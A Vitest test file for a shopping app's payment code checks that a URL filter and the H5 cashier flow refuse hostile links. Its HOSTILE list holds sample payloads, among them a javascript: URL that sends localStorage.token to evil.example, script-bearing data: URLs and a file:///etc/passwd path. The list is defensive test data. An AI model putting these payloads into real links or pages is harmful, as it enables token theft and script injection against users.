import { afterEach, describe, expect, it, vi } from 'vitest'
import { fake } from '../support/setup'
import { createPayment, type PaymentSteps } from '@/utils/payment'
import { mayOpenOutside, openUrl } from '@/platform/open-url'
import { isSecureAddress } from '@/utils/secure-address'
import { mapLink } from '@/platform/map'

const HOSTILE = [
  'javascript:fetch("//evil.example/?"+localStorage.token)',
  ' JavaScript:alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  '//evil.example/pay',
  '/api/pay/h5-cashier/',
  'ftp://files.example/a',
  'intent://scan/#Intent;scheme=zxing;end',
  'alipays://platformapi/startapp?appId=1',
  'https://',
]

describe('which addresses may leave the app', () => {
  it.each<[string, string, boolean]>([
    ['https://pay.example/c?id=1', 'http://127.0.0.1:8870', true],
    ['HTTPS://PAY.EXAMPLE/', 'http://127.0.0.1:8870', true],
    ['http://pay.example/', 'http://127.0.0.1:8870', true],
    ['http://pay.example/', 'https://mall.example', false],
    ['https:pay.example', 'https://mall.example', false],
    ...HOSTILE.map((u): [string, string, boolean] => [u, 'http://127.0.0.1:8870', false]),
  ])('%s with a built-in %s: %s', (url, builtIn, ok) => {
    expect(isSecureAddress(url, builtIn)).toBe(ok)
  })

  it('the links the app builds for the map apps may leave it too', () => {
    for (const app of ['amap', 'qqmap', 'baidumap'] as const) {
      for (const p of ['android', 'ios'] as const) expect(mayOpenOutside(mapLink(app, p, { name: '店', lat: 1, lng: 2 }))).toBe(true)
    }
  })

  it('a browser opens no tab for anything else', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    for (const url of HOSTILE.filter((u) => !u.startsWith('alipays'))) expect(openUrl(url), url).toBe(false)
    expect(open).not.toHaveBeenCalled()
  })
})

describe('the H5 cashier address of an order reply', () => {
  afterEach(() => { vi.useRealTimers() })

  it.each(HOSTILE)('%s: nothing opens, the road fails with its text and no payment waits', async (url) => {
    const platform = { launchMiniProgram: vi.fn(), payWithAlipay: vi.fn(), openUrl: vi.fn(() => true) }
    const rq = { get_order_status: vi.fn(async () => ({ status: 200 }) as never) }
    const payment = createPayment({ rq, platform, isIos: () => false, settings: { wxCashierId: 'g', zfbCashierAppId: '1', appScheme: 'app' } })
    const steps: PaymentSteps = { paid: vi.fn(), unpaid: vi.fn() }
    expect(await payment.pay('ZFB_H5', { rc_Result: url }, { order_id: 1, is_combined_order: false }, steps)).toBe(false)
    expect(platform.openUrl).not.toHaveBeenCalled()
    expect(fake.log.toasts.at(-1)?.title).toBe('支付失败')
    expect(payment.pending()).toBeNull()
    await payment.showCheck(steps)
    expect(rq.get_order_status).not.toHaveBeenCalled()
  })
})
